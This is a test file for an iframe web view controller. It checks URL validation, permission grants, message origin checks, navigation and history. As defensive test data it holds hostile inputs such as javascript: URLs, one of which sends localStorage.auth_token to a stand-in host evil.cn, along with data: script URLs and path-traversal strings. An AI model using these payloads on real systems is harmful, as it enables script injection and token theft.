/*
 * Drives the iframe web view controller from both sides: a test calls it as the app would, sends
 * it the messages a page script would send, and checks the frame offered, the callbacks run and
 * the messages posted back. Harness joins the two sides by drawing an iframe at each notification
 * and handing it to the controller. The usual order is load, spy, hello, further messages, because
 * a spy sits on one frame's window and calls before the hello are dropped. Callbacks record into
 * local arrays, so both order and number can be compared. The address functions need no harness
 * and are checked with tables of input and result.
 */
import { QNLogger } from '@/base/QNLogger';
import type { PageMessage } from './envelope';
import {
  IframeWebViewController,
  assetAddress,
  frameAddress,
  webAddress,
} from './IframeWebViewController';
import { MemoryWebCookieStore } from './WebCookieStore';
import type { WebViewCallbacks } from './WebViewController';

/**
 * An origin without a trailing slash, so it can be compared directly with event origins and post
 * targets, and page addresses are built by appending a path.
 */
const H5 = 'https://h5.school.cn';
/**
 * Has a path and a query, so comparing `currentUrl()` or `src` with it also checks that the query
 * survives. Its origin is H5, which is what `hello()` sends by default.
 */
const PAGE = `${H5}/parents-mobile-h5/lectureDetail?token=T`;

/**
 * Draws the controller's frames as the component does (a fresh iframe per frame key) and
 * plays the page: messages from the frame's window, from a chosen site.
 */
class Harness {
  readonly controller: IframeWebViewController;
  readonly cookies = new MemoryWebCookieStore();
  /**
   * Oldest first. Removed elements stay in the list, so the current one is the last, and the list
   * is empty until something has been drawn.
   */
  frames: HTMLIFrameElement[] = [];

  /**
   * The controller gets a function that reads `this.callbacks`, not the object itself. A test may
   * therefore replace `callbacks` after construction, which it must do when a callback needs the
   * harness it belongs to.
   */
  constructor(public callbacks: WebViewCallbacks = {}) {
    this.controller = new IframeWebViewController(() => this.callbacks, {
      baseUrl: 'https://app.local/index.html',
      cookies: () => this.cookies,
    });
    // Drawing hangs on this subscription: without it no iframe would exist, and `spyOnFrame` and
    // `send` would have no window to work with.
    this.controller.subscribe(() => this.draw());
  }

  /**
   * Does not compare keys, so each notification with a frame to show gives a new element and a new
   * window. When there is no frame it returns before the removal, and the last element stays in
   * the document.
   */
  private draw(): void {
    const frame = this.controller.getFrame();
    if (!frame) return;
    for (const old of this.frames) old.remove();
    const element = document.createElement('iframe');
    // The key is just noted on the element. Neither `src` nor `allow` is set, so no page is
    // fetched, and tests read those two from `getFrame()` instead.
    element.dataset.frameKey = String(frame.key);
    // An iframe has a window only while it is in the document. It must be appended before
    // `attachFrame`, and before a test spies on it or sends from it.
    document.body.append(element);
    this.frames.push(element);
    this.controller.attachFrame(element);
  }

  /**
   * Gives undefined before the first draw in spite of its type, so a test must load a page before
   * it spies or sends with the default source.
   */
  get frame(): HTMLIFrameElement {
    return this.frames[this.frames.length - 1];
  }

  /** What the app posted to the current frame: [message, target origin]. */
  spyOnFrame() {
    // The empty implementation keeps the message from really being delivered. The spy belongs to
    // this window alone: after another load the new frame needs a spy of its own.
    return vi.spyOn(this.frame.contentWindow!, 'postMessage').mockImplementation(() => undefined);
  }

  /**
   * Sends a message from the page, by default from H5 and the current frame's window. The source
   * is compared with undefined, not defaulted with `??`, because null is a case under test: `{
   * source: null }` must arrive as null and not turn into the frame's window.
   */
  send(
    message: Record<string, unknown> & { type: PageMessage['type'] },
    from: { origin?: string; source?: Window | null } = {},
  ): void {
    // The event goes straight to the controller and is not dispatched on the window, so its
    // synchronous part is done when `send` returns. What waits on promises needs a `flush()`
    // afterwards.
    this.controller.handleMessage(
      new MessageEvent('message', {
        data: { channel: 'app-web-view', version: 1, ...message },
        origin: from.origin ?? H5,
        source: from.source === undefined ? this.frame.contentWindow : from.source,
      }),
    );
  }

  /** The page with the script starts at `url`. */
  async hello(url = PAGE, origin = new URL(url).origin): Promise<void> {
    this.send({ type: 'hello', url }, { origin });
    await flush();
  }
}

/**
 * Lets promise callbacks run for five turns of the microtask queue. That covers short chains of
 * awaits; work behind a timer, or a longer chain, would still be open when it returns.
 */
async function flush(): Promise<void> {
  for (let i = 0; i < 5; i++) await Promise.resolve();
}

// The harness removes old iframes only when it draws a new one, so the last one of a test would
// otherwise stay in the document for the next.
afterEach(() => {
  document.body.innerHTML = '';
});

describe('addresses the view shows', () => {
  it.each([
    ['https://h5.cn/p?x=1', 'https://h5.cn/p?x=1'],
    [' http://h5.cn ', 'http://h5.cn/'],
    ['javascript:alert(1)', undefined],
    ['data:text/html,<b>x</b>', undefined],
    ['weixin://dl/business', undefined],
    ['/relative', undefined],
  ])('web address %s → %s', (url, address) => {
    expect(webAddress(url)).toBe(address);
  });

  // The path must stay below the assets folder after resolving: `assets/html/../../index.html`
  // climbs two folders and ends at `/index.html`. A leading slash is refused although it would
  // resolve to the same address as the first row, and a script file is refused although it lies in
  // the right folder.
  it.each([
    ['assets/html/eula.html', 'https://app.local/assets/html/eula.html'],
    ['assets/html/../../index.html', undefined],
    ['/assets/html/eula.html', undefined],
    ['assets/html/x.js', undefined],
    ['https://evil.cn/assets/x.html', undefined],
  ])('asset %s → %s', (path, address) => {
    expect(assetAddress(path, 'https://app.local/index.html')).toBe(address);
  });

  it.each([
    ['https://h5.cn/p?x=1', 'https://h5.cn/p?x=1'],
    ['HTTP://H5.cn/p', 'http://h5.cn/p'],
    ['javascript:alert(localStorage.auth_token)', undefined],
    [' JavaScript:alert(1)', undefined],
    ['data:text/html,<script>parent.x</script>', undefined],
    ['blob:https://app.local/0d1e', undefined],
    ['about:blank', undefined],
    ['weixin://dl/business', undefined],
    // The app's own origin: only its asset pages.
    ['https://app.local/index.html#/home', undefined],
    ['https://app.local/', undefined],
    ['https://APP.local:443/index.html', undefined],
    ['https://app.local/assets/html/eula.html', 'https://app.local/assets/html/eula.html'],
    ['https://app.local/assets/html/eula.html#top', 'https://app.local/assets/html/eula.html#top'],
    ['https://app.local/assets/html/eula.html?x=<b>', undefined],
    ['https://app.local/assets/images/logo.png', undefined],
    ['https://app.local/assets/html/%2e%2e/%2e%2e/index.html', undefined],
    // Another port or scheme is another origin.
    ['http://app.local/index.html', 'http://app.local/index.html'],
    ['https://app.local:8443/index.html', 'https://app.local:8443/index.html'],
    // Other spellings of the app's own origin are still the app's.
    ['https://user@app.local/index.html', undefined],
    ['https://app.local\\index.html', undefined],
    ['https://ａｐｐ.local/index.html', undefined],
    ['https://app.local/assets/html/eula.html/../../../index.html', undefined],
    ['https://app.local/assets/html/..%2f..%2findex.html', undefined],
    ['https://app.local/ASSETS/html/eula.html', undefined],
    // The frame gets the address as a browser reads it.
    ['https://h5.cn\\@app.local/', 'https://h5.cn/@app.local/'],
    ['\u00a0https://h5.cn/p', 'https://h5.cn/p'],
  ])('frame address %s → %s', (url, address) => {
    expect(frameAddress(url, 'https://app.local/index.html')).toBe(address);
  });
});

describe('IframeWebViewController', () => {
  describe('loading', () => {
    it('shows each load in a fresh frame and reports its start', async () => {
      const started: string[] = [];
      const view = new Harness({ onLoadStart: (url) => started.push(url) });
      await view.controller.loadUrl(PAGE, { Referer: 'https://www.school.cn' });
      const first = view.controller.getFrame();
      await view.controller.loadUrl(`${H5}/other`);
      expect(first).toMatchObject({ src: PAGE });
      expect(view.controller.getFrame()).toMatchObject({ src: `${H5}/other` });
      // The component draws a new iframe when the key changes, so two loads must differ in key and
      // not just in address.
      expect(view.controller.getFrame()!.key).not.toBe(first!.key);
      expect(started).toEqual([PAGE, `${H5}/other`]);
      expect(view.controller.currentUrl()).toBe(`${H5}/other`);
    });

    it.each([
      'javascript:alert(document.cookie)',
      'data:text/html,x',
      'weixin://x',
      // The app's own origin: in the frame it would have the app's rights.
      'https://app.local/index.html#/home',
    ])('refuses to point the frame at %s', async (url) => {
      const view = new Harness();
      await view.controller.loadUrl(url);
      // Nothing was loaded before, so a refusal leaves no frame at all. When a page is already
      // shown, a refused load leaves that page in place, as the asset test below checks.
      expect(view.controller.getFrame()).toBeUndefined();
      expect(QNLogger.sink.textsAt('warning')).toHaveLength(1);
    });

    // Page addresses can carry tokens in the query, as PAGE does. The whole log text is compared:
    // everything from the question mark on becomes `?…`, which takes the fragment away with it.
    it('logs a refused address without what its query or fragment carries', async () => {
      const view = new Harness();
      await view.controller.loadUrl('https://app.local/index.html?_token=fake-token#/home');
      await view.controller.loadUrl('intent://open?token=fake-token#Intent;end');
      expect(QNLogger.sink.textsAt('warning')).toEqual([
        'web view: refused to load "https://app.local/index.html?…"',
        'web view: refused to load "intent://open?…"',
      ]);
    });

    it('loads an asset page from the app itself', async () => {
      const view = new Harness();
      await view.controller.loadFile('assets/html/kid.html');
      expect(view.controller.getFrame()?.src).toBe('https://app.local/assets/html/kid.html');
      // The path leads out of the assets folder, so it is refused and the frame keeps the page
      // loaded just before.
      await view.controller.loadFile('../secret.html');
      expect(view.controller.getFrame()?.src).toBe('https://app.local/assets/html/kid.html');
    });

    it('keeps the later of two loads whose permission decisions finish out of order', async () => {
      // Receives the resolver once the controller asks about the slow site, so the test chooses
      // when that decision ends. Until then it does nothing.
      let releaseFirst: (granted: boolean) => void = () => undefined;
      const view = new Harness({
        onPermissionRequest: (origin) =>
          origin === 'https://slow.cn'
            ? new Promise<boolean>((resolve) => (releaseFirst = resolve))
            : true,
      });
      // Not awaited here: this load waits for its decision, which comes only after the second load
      // has finished, so an await would hang.
      const slow = view.controller.loadUrl('https://slow.cn/');
      await view.controller.loadUrl(PAGE);
      // The older load gets its grant last. It must notice that a newer load has taken over and
      // leave the frame alone, or the view would jump back to the slow site.
      releaseFirst(true);
      await slow;
      expect(view.controller.getFrame()?.src).toBe(PAGE);
    });
  });

  describe('permissions', () => {
    // `allow` is compared as one string, so order counts: full screen or autoplay first, then
    // camera and microphone. Full screen is on unless the settings turn it off, and autoplay
    // appears when no gesture is required. A missing callback and a rejected promise both end like
    // a refusal. Decisions may be plain booleans or promises.
    it.each<{ name: string; callbacks: WebViewCallbacks; allow: string }>([
      {
        name: 'a granted site gets the camera and microphone',
        callbacks: { onPermissionRequest: () => true },
        allow: 'fullscreen; camera; microphone',
      },
      {
        name: 'a refused site gets neither',
        callbacks: { onPermissionRequest: () => false },
        allow: 'fullscreen',
      },
      { name: 'without a decision nothing is granted', callbacks: {}, allow: 'fullscreen' },
      {
        name: 'a failing decision grants nothing',
        callbacks: { onPermissionRequest: () => Promise.reject(new Error('no')) },
        allow: 'fullscreen',
      },
      {
        name: 'media without a gesture and no full screen',
        callbacks: {
          settings: { mediaPlaybackRequiresUserGesture: false, iframeAllowFullscreen: false },
          onPermissionRequest: async () => true,
        },
        allow: 'autoplay; camera; microphone',
      },
    ])('$name', async ({ callbacks, allow }) => {
      const view = new Harness(callbacks);
      await view.controller.loadUrl(PAGE);
      expect(view.controller.getFrame()?.allow).toBe(allow);
    });

    it('asks once per site, with the site and the resources', async () => {
      const asked: Array<[string, readonly string[]]> = [];
      const view = new Harness({
        onPermissionRequest: (origin, resources) => {
          asked.push([origin, resources]);
          return origin === H5;
        },
      });
      await view.controller.loadUrl(PAGE);
      await view.controller.loadUrl(`${H5}/second`);
      await view.controller.loadUrl('https://other.cn/x');
      // Three loads give two questions: PAGE and `/second` share the origin H5, so the second load
      // reuses its answer. The resources come in a fixed order.
      expect(asked).toEqual([
        [H5, ['camera', 'microphone']],
        ['https://other.cn', ['camera', 'microphone']],
      ]);
      // The page now shown is from the other site, whose answer was false. The grant given to H5
      // does not carry over to it.
      expect(view.controller.getFrame()?.allow).toBe('fullscreen');
    });

    it('asks again once the decisions are reset, showing the page again with the new grant', async () => {
      let granted = false;
      const asked: string[] = [];
      const started: string[] = [];
      const view = new Harness({
        onPermissionRequest: (origin) => {
          asked.push(origin);
          return granted;
        },
        onLoadStart: (url) => started.push(url),
      });
      const calls: unknown[][] = [];
      view.controller.addJavaScriptHandler('message', (args) => calls.push(args));
      await view.controller.loadUrl(PAGE);
      await view.hello();
      const before = view.controller.getFrame()!;
      expect(before.allow).toBe('fullscreen');

      // The callback reads this variable when it is asked, so changing it has no effect until the
      // reset makes the controller ask again. A browser applies an iframe's permission list when
      // the frame navigates, hence the fresh frame with a new key.
      granted = true;
      await view.controller.resetPermissionDecisions();
      const after = view.controller.getFrame()!;
      expect(asked).toEqual([H5, H5]);
      expect(after).toMatchObject({ src: PAGE, allow: 'fullscreen; camera; microphone' });
      expect(after.key).not.toBe(before.key);
      expect(started).toEqual([PAGE, PAGE]);
      expect(view.controller.currentUrl()).toBe(PAGE);
      // Showing the page again reuses its place in the history. A second entry for the same page
      // would make a step back possible here.
      expect(await view.controller.canGoBack()).toBe(false);
      // The page shown again speaks to the view as before.
      await view.hello();
      view.send({ type: 'call', handler: 'message', args: ['again'] });
      expect(calls).toEqual([['again']]);
    });

    it('forgets the decisions of every site, not only the one shown', async () => {
      const asked: string[] = [];
      const view = new Harness({
        onPermissionRequest: (origin) => {
          asked.push(origin);
          return true;
        },
      });
      await view.controller.loadUrl(PAGE);
      await view.controller.loadUrl('https://other.cn/x');
      await view.controller.resetPermissionDecisions();
      await view.controller.loadUrl(`${H5}/second`);
      // The first two entries come from the loads, the third from the reset, which shows the
      // current site again, and the fourth from returning to H5. If the reset forgot only the site
      // on show, the last H5 would be missing.
      expect(asked).toEqual([H5, 'https://other.cn', 'https://other.cn', H5]);
    });

    it('shows nothing when reset before the first load or once disposed', async () => {
      const asked: string[] = [];
      const view = new Harness({
        onPermissionRequest: (origin) => {
          asked.push(origin);
          return true;
        },
      });
      await view.controller.resetPermissionDecisions();
      expect(view.controller.getFrame()).toBeUndefined();
      await view.controller.loadUrl(PAGE);
      const shown = view.controller.getFrame();
      view.controller.dispose();
      await view.controller.resetPermissionDecisions();
      // Compared by identity: after `dispose` the frame object itself must be left untouched, not
      // replaced by an equal one. The single question recorded belongs to the load in between.
      expect(view.controller.getFrame()).toBe(shown);
      expect(asked).toEqual([H5]);
    });
  });

  describe('messages from the page', () => {
    // Gives a view whose page has said hello. The spy is placed after the load, which draws the
    // frame, and before the hello, so the first recorded post is the welcome and later ones start
    // at index 1.
    async function connected(callbacks: WebViewCallbacks = {}) {
      const view = new Harness(callbacks);
      const calls: unknown[][] = [];
      view.controller.addJavaScriptHandler('message', (args) => calls.push(args));
      await view.controller.loadUrl(PAGE);
      const posted = view.spyOnFrame();
      await view.hello();
      return { view, calls, posted };
    }

    it('answers the hello with the welcome, naming the console and the site cookies', async () => {
      const view = new Harness({ onConsoleMessage: () => undefined });
      // Set under another path than PAGE's, yet expected in the welcome: the site counts here, not
      // the path. The cookie of the other site must stay out.
      await view.cookies.setCookie(`${H5}/any`, 'token', 'S1');
      await view.cookies.setCookie('https://other.cn/', 'token', 'S2');
      await view.controller.loadUrl(PAGE);
      const posted = view.spyOnFrame();
      await view.hello();
      expect(posted.mock.calls).toEqual([
        [
          {
            channel: 'app-web-view',
            version: 1,
            type: 'welcome',
            console: true,
            cookies: [{ name: 'token', value: 'S1' }],
          },
          H5,
        ],
      ]);
    });

    it('passes handler calls of the page shown to the handler, arguments in order', async () => {
      const { view, calls } = await connected();
      view.send({ type: 'call', handler: 'message', args: ['a', '{"id":1}'] });
      expect(calls).toEqual([['a', '{"id":1}']]);
    });

    // Each row spoils one condition and keeps the rest right. The first changes the origin but
    // sends from the frame's window; the other two come from H5 but from the test's own window or
    // from none.
    it.each([
      { name: 'another site', from: { origin: 'https://evil.cn' } },
      { name: 'another window of the same site', from: { source: window } },
      { name: 'no window at all', from: { source: null } },
    ])('ignores calls from $name', async ({ from }) => {
      const { view, calls } = await connected();
      view.send({ type: 'call', handler: 'message', args: ['x'] }, from);
      expect(calls).toEqual([]);
    });

    it('ignores a page until its script has said hello', async () => {
      const view = new Harness();
      const calls: unknown[][] = [];
      view.controller.addJavaScriptHandler('message', (args) => calls.push(args));
      await view.controller.loadUrl(PAGE);
      // Window and origin are both right here, so the missing hello is the one reason for the call
      // to be dropped.
      view.send({ type: 'call', handler: 'message', args: ['early'] });
      expect(calls).toEqual([]);
    });

    it('ignores a hello that claims another site than it comes from', async () => {
      const view = new Harness();
      await view.controller.loadUrl(PAGE);
      const posted = view.spyOnFrame();
      // The address says H5 while the event says otherwise. No welcome may go out, since it would
      // carry the site's cookies.
      await view.hello(PAGE, 'https://evil.cn');
      expect(posted).not.toHaveBeenCalled();
    });

    it('stops listening to the page being left as soon as another load starts', async () => {
      let release: (granted: boolean) => void = () => undefined;
      const { view, calls } = await connected({
        onPermissionRequest: (origin) =>
          origin === H5 ? true : new Promise<boolean>((resolve) => (release = resolve)),
      });
      const loading = view.controller.loadUrl('https://next.cn/');
      // The decision for the next site is still open, so no new frame has been drawn and this
      // comes from the old page's own window and origin. Just the fact that another load has begun
      // makes it too late.
      view.send({ type: 'call', handler: 'message', args: ['late'] });
      release(false);
      await loading;
      expect(calls).toEqual([]);
    });

    it('tells the handler which site called', async () => {
      const view = new Harness();
      const origins: Array<string | undefined> = [];
      view.controller.addJavaScriptHandler('message', (_args, origin) => origins.push(origin));
      await view.controller.loadUrl(PAGE);
      await view.hello();
      // The message has no field for its site, so the origin handed to the handler has to come
      // from the event.
      view.send({ type: 'call', handler: 'message', args: [] });
      expect(origins).toEqual([H5]);
    });

    it('keeps hearing its page across in-page steps and loads, and only its site', async () => {
      const { view, posted, calls } = await connected();
      view.controller.frameLoaded();
      // Records a step within the page, so the `goBack` that follows posts `back` to the page
      // instead of loading an address.
      view.send({ type: 'location', url: `${H5}/step/2`, change: 'push' });
      await view.controller.goBack();
      // Stepping back within a page can make the frame fire "load" without a new hello.
      view.send({ type: 'location', url: PAGE, change: 'pop' });
      view.controller.frameLoaded();
      view.send({ type: 'call', handler: 'message', args: ['after'] });
      view.send(
        { type: 'call', handler: 'message', args: ['evil'] },
        { origin: 'https://evil.cn' },
      );
      await view.controller.evaluateJavascript('1');
      expect(calls).toEqual([['after']]);
      // Posted to the page's own site only: the browser drops it if the frame is elsewhere now.
      expect(posted.mock.calls.map(([message, origin]) => [message.type, origin])).toEqual([
        ['welcome', H5],
        ['back', H5],
        ['evaluate', H5],
      ]);
    });

    it('keeps a failing handler from breaking the view', async () => {
      const { view } = await connected();
      view.controller.addJavaScriptHandler('boom', () => {
        throw new Error('bad');
      });
      view.send({ type: 'call', handler: 'boom', args: [] });
      view.send({ type: 'call', handler: 'missing', args: [] });
      // Exactly one entry: the handler that throws is logged, while a call to a name without a
      // handler passes silently. An error that escaped the controller would surface from `send`
      // and fail the test earlier.
      expect(QNLogger.sink.textsAt('error')).toEqual([
        'web view: script handler "boom" failed: Error: bad',
      ]);
    });

    it('passes console lines on when the page asks for it', async () => {
      const lines: string[] = [];
      const { view } = await connected({
        onConsoleMessage: (text, level) => lines.push(`${level}: ${text}`),
      });
      view.send({ type: 'console', level: 'warn', text: 'slow image' });
      expect(lines).toEqual(['warn: slow image']);
    });

    it('runs scripts in the page only once it is connected, at its own site', async () => {
      const view = new Harness();
      await view.controller.loadUrl(PAGE);
      const posted = view.spyOnFrame();
      await view.controller.evaluateJavascript('before');
      await view.hello();
      await view.controller.evaluateJavascript("window.postMessage({}, '*')");
      // The slice drops the welcome. A script asked for before the hello is discarded rather than
      // kept for later, otherwise `before` would show up here as well.
      expect(posted.mock.calls.slice(1)).toEqual([
        [
          {
            channel: 'app-web-view',
            version: 1,
            type: 'evaluate',
            source: "window.postMessage({}, '*')",
          },
          H5,
        ],
      ]);
    });

    it('accepts a page the view loaded wherever it was redirected to', async () => {
      const view = new Harness();
      await view.controller.loadUrl(PAGE);
      const posted = view.spyOnFrame();
      // The first hello after a load may come from another site, because the server can redirect.
      // Its address replaces the one asked for without adding a history entry, so there is nothing
      // to go back to.
      await view.hello('https://sso.school.cn/login?back=1');
      expect(posted).toHaveBeenCalledTimes(1);
      expect(view.controller.currentUrl()).toBe('https://sso.school.cn/login?back=1');
      expect(await view.controller.canGoBack()).toBe(false);
    });
  });

  describe('navigation', () => {
    // Unlike the helper of the same name above, it registers no handler and returns just the view.
    // The spy is there to keep posts from being delivered.
    async function connected(callbacks: WebViewCallbacks) {
      const view = new Harness(callbacks);
      await view.controller.loadUrl(PAGE);
      view.spyOnFrame();
      await view.hello();
      return view;
    }

    // By default this is a link the user tapped, not one opened by a script. `as const` keeps
    // `type` a literal, which `send` requires.
    const link = (
      url: string | undefined,
      target: 'self' | 'new',
      byScript = false,
      userGesture = true,
    ) => ({ type: 'navigate', url, target, byScript, userGesture }) as const;

    it.each([
      {
        name: 'an allowed link loads in the view',
        decision: 'allow' as const,
        src: 'https://a.cn/next',
      },
      { name: 'a cancelled link stays where it was', decision: 'cancel' as const, src: PAGE },
    ])('$name', async ({ decision, src }) => {
      const asked: string[] = [];
      const view = await connected({
        settings: { useShouldOverrideUrlLoading: true },
        shouldOverrideUrlLoading: (url) => {
          asked.push(url);
          return decision;
        },
      });
      view.send(link('https://a.cn/next', 'self'));
      // The decision is handled through promises, so the frame has not changed yet when `send`
      // returns.
      await flush();
      expect(asked).toEqual(['https://a.cn/next']);
      expect(view.controller.getFrame()?.src).toBe(src);
    });

    // The callback would cancel, so the page being loaded shows that it was not consulted: having
    // the callback is not enough without `useShouldOverrideUrlLoading`.
    it('does not ask when the settings do not ask for decisions', async () => {
      const decide = vi.fn(() => 'cancel' as const);
      const view = await connected({ shouldOverrideUrlLoading: decide });
      view.send(link('https://a.cn/next', 'self'));
      await flush();
      expect(decide).not.toHaveBeenCalled();
      expect(view.controller.getFrame()?.src).toBe('https://a.cn/next');
    });

    it('never asks about the loads the app starts itself', async () => {
      const decide = vi.fn(() => 'cancel' as const);
      const view = new Harness({
        settings: { useShouldOverrideUrlLoading: true },
        shouldOverrideUrlLoading: decide,
      });
      await view.controller.loadUrl(PAGE);
      await view.hello();
      expect(decide).not.toHaveBeenCalled();
    });

    it("lets the decision load the address itself, with the app's own changes", async () => {
      const view = new Harness({ settings: { useShouldOverrideUrlLoading: true } });
      // Replaced after construction because the callback uses `view`. The spread keeps the
      // settings, without which the decision would not be asked for.
      view.callbacks = {
        ...view.callbacks,
        shouldOverrideUrlLoading: (url) => {
          // The new load begins inside the decision, before `cancel` is returned. The cancel must
          // stop the link alone and not this load: the link to `/a` ends as `/a?token=T`.
          void view.controller.loadUrl(`${url}?token=T`);
          return 'cancel';
        },
      };
      await view.controller.loadUrl(PAGE);
      view.spyOnFrame();
      await view.hello();
      view.send(link('https://www.school.cn/a', 'self'));
      await flush();
      expect(view.controller.getFrame()?.src).toBe('https://www.school.cn/a?token=T');
    });

    // `windows` is what the callback should receive and `src` what the view should still or newly
    // show. The last two rows send the same message and differ in
    // `javaScriptCanOpenWindowsAutomatically`. The row without an address is also by script, but
    // it has a user gesture, so it gets through.
    it.each([
      {
        name: 'goes to the new-window handler with multiple windows',
        settings: { supportMultipleWindows: true },
        message: link('https://a.cn/w', 'new'),
        windows: ['https://a.cn/w'],
        src: PAGE,
      },
      {
        name: 'passes a window without address on as undefined',
        settings: { supportMultipleWindows: true },
        message: link(undefined, 'new', true),
        windows: [undefined],
        src: PAGE,
      },
      {
        name: 'loads in the same view without multiple windows',
        settings: {},
        message: link('https://a.cn/w', 'new'),
        windows: [],
        src: 'https://a.cn/w',
      },
      {
        name: 'ignores a script opening a window without a tap when scripts may not',
        settings: { supportMultipleWindows: true },
        message: link('https://a.cn/w', 'new', true, false),
        windows: [],
        src: PAGE,
      },
      {
        name: 'lets a script open a window without a tap when scripts may',
        settings: { supportMultipleWindows: true, javaScriptCanOpenWindowsAutomatically: true },
        message: link('https://a.cn/w', 'new', true, false),
        windows: ['https://a.cn/w'],
        src: PAGE,
      },
    ])('a new window $name', async ({ settings, message, windows, src }) => {
      const asked: Array<string | undefined> = [];
      const view = await connected({
        settings,
        onCreateWindow: (url) => {
          asked.push(url);
          return true;
        },
      });
      view.send(message);
      await flush();
      expect(asked).toEqual(windows);
      expect(view.controller.getFrame()?.src).toBe(src);
    });

    it.each(['https://app.local/index.html#/home', 'javascript:alert(1)'])(
      'cannot show %s even when the decision allows it',
      async (url) => {
        const view = await connected({ shouldOverrideUrlLoading: () => 'allow' });
        const frame = view.controller.getFrame();
        view.send(link(url, 'self'));
        await flush();
        // Identity again: a refused address must neither replace the frame nor redraw the same
        // page, which would lose its state.
        expect(view.controller.getFrame()).toBe(frame);
        expect(view.controller.currentUrl()).toBe(PAGE);
      },
    );

    it('cannot show an allowed address that is not a web page', async () => {
      const view = await connected({});
      view.send(link('alipays://platformapi/startapp', 'self'));
      await flush();
      expect(view.controller.getFrame()?.src).toBe(PAGE);
    });

    it.each([
      { decision: 'allow' as const, current: `${H5}/elsewhere`, canGoBack: true },
      { decision: 'cancel' as const, current: PAGE, canGoBack: false },
    ])(
      'a page that went elsewhere on its own is put to the decision: $decision',
      async ({ decision, current, canGoBack }) => {
        const view = await connected({
          settings: { useShouldOverrideUrlLoading: true },
          shouldOverrideUrlLoading: () => decision,
        });
        const keyBefore = view.controller.getFrame()!.key;
        // A second hello with no load in between is how the view learns that its page moved on by
        // itself. Allowed, it becomes a new history entry, so going back is possible; cancelled,
        // the address returns to PAGE and the history does not grow.
        await view.hello(`${H5}/elsewhere`);
        expect(view.controller.currentUrl()).toBe(current);
        expect(await view.controller.canGoBack()).toBe(canGoBack);
        // A cancelled page is taken back to where the view was, in a fresh frame.
        expect(view.controller.getFrame()!.key !== keyBefore).toBe(decision === 'cancel');
      },
    );
  });

  describe('history', () => {
    it.each([
      ['javascript:fetch("https://evil.cn/?"+localStorage.auth_token)', 'push'],
      ['javascript:alert(1)', 'replace'],
      ['data:text/html,<script>alert(1)</script>', 'push'],
      ['https://app.local/index.html#/home', 'push'],
      ['https://evil.cn/', 'replace'],
    ] as const)(
      'never takes the address %s from a %s of the page, so no step back loads it',
      async (url, change) => {
        const view = new Harness({
          settings: { useShouldOverrideUrlLoading: true },
          shouldOverrideUrlLoading: () => 'allow',
        });
        await view.controller.loadUrl(PAGE);
        view.spyOnFrame();
        await view.hello();
        view.send({ type: 'location', url, change });
        view.send({
          type: 'navigate',
          url: `${H5}/next`,
          target: 'self',
          byScript: false,
          userGesture: true,
        });
        await flush();
        expect(view.controller.getFrame()?.src).toBe(`${H5}/next`);
        // Going back loads the earlier entry's address into the frame. Had the reported address
        // been recorded, it would come up here instead of PAGE.
        await view.controller.goBack();
        expect(view.controller.getFrame()?.src).toBe(PAGE);
        expect(view.controller.currentUrl()).toBe(PAGE);
        // The reset loads the current entry once more, a second way in which a recorded address
        // could reach the frame.
        await view.controller.resetPermissionDecisions();
        expect(view.controller.getFrame()?.src).toBe(PAGE);
      },
    );

    it("takes the frame away from a page that says hello from the app's own origin", async () => {
      const view = new Harness();
      const calls: unknown[][] = [];
      view.controller.addJavaScriptHandler('message', (args) => calls.push(args));
      await view.controller.loadUrl(`${H5}/redirect?to=app`);
      await view.hello('https://app.local/index.html#/home');
      // With no frame left the harness draws nothing new and keeps its last element, so this call
      // still comes from the window that said hello. It must be ignored all the same.
      view.send({ type: 'call', handler: 'message', args: ['x'] }, { origin: 'https://app.local' });
      expect(view.controller.getFrame()).toBeUndefined();
      expect(calls).toEqual([]);
      expect(QNLogger.sink.textsAt('warning')).toHaveLength(1);
    });

    it('goes back to an earlier page by loading it again', async () => {
      const view = new Harness();
      await view.controller.loadUrl(PAGE);
      await view.hello();
      await view.controller.loadUrl(`${H5}/second`);
      expect(await view.controller.canGoBack()).toBe(true);
      await view.controller.goBack();
      expect(view.controller.getFrame()?.src).toBe(PAGE);
      expect(await view.controller.canGoBack()).toBe(false);
      // A step back at the first entry does nothing: PAGE stays and no error is thrown.
      await view.controller.goBack();
      expect(view.controller.getFrame()?.src).toBe(PAGE);
    });

    it('asks the page to step back within itself', async () => {
      const view = new Harness();
      await view.controller.loadUrl(PAGE);
      const posted = view.spyOnFrame();
      await view.hello();
      view.send({ type: 'location', url: `${PAGE}#2`, change: 'push' });
      const key = view.controller.getFrame()!.key;
      await view.controller.goBack();
      // Index 0 is the welcome. The unchanged key below shows that the page was asked to step back
      // and was not loaded again.
      expect(posted.mock.calls[1]).toEqual([
        { channel: 'app-web-view', version: 1, type: 'back' },
        H5,
      ]);
      expect(view.controller.getFrame()!.key).toBe(key);
    });
  });

  it('does nothing once disposed', async () => {
    const view = new Harness();
    const calls: unknown[][] = [];
    view.controller.addJavaScriptHandler('message', (args) => calls.push(args));
    await view.controller.loadUrl(PAGE);
    await view.hello();
    view.controller.dispose();
    view.send({ type: 'call', handler: 'message', args: ['x'] });
    // Must still resolve after `dispose`, without loading. The frame keeps PAGE, since disposing
    // does not clear it.
    await view.controller.loadUrl(`${H5}/later`);
    expect(calls).toEqual([]);
    expect(view.controller.getFrame()?.src).toBe(PAGE);
  });
});
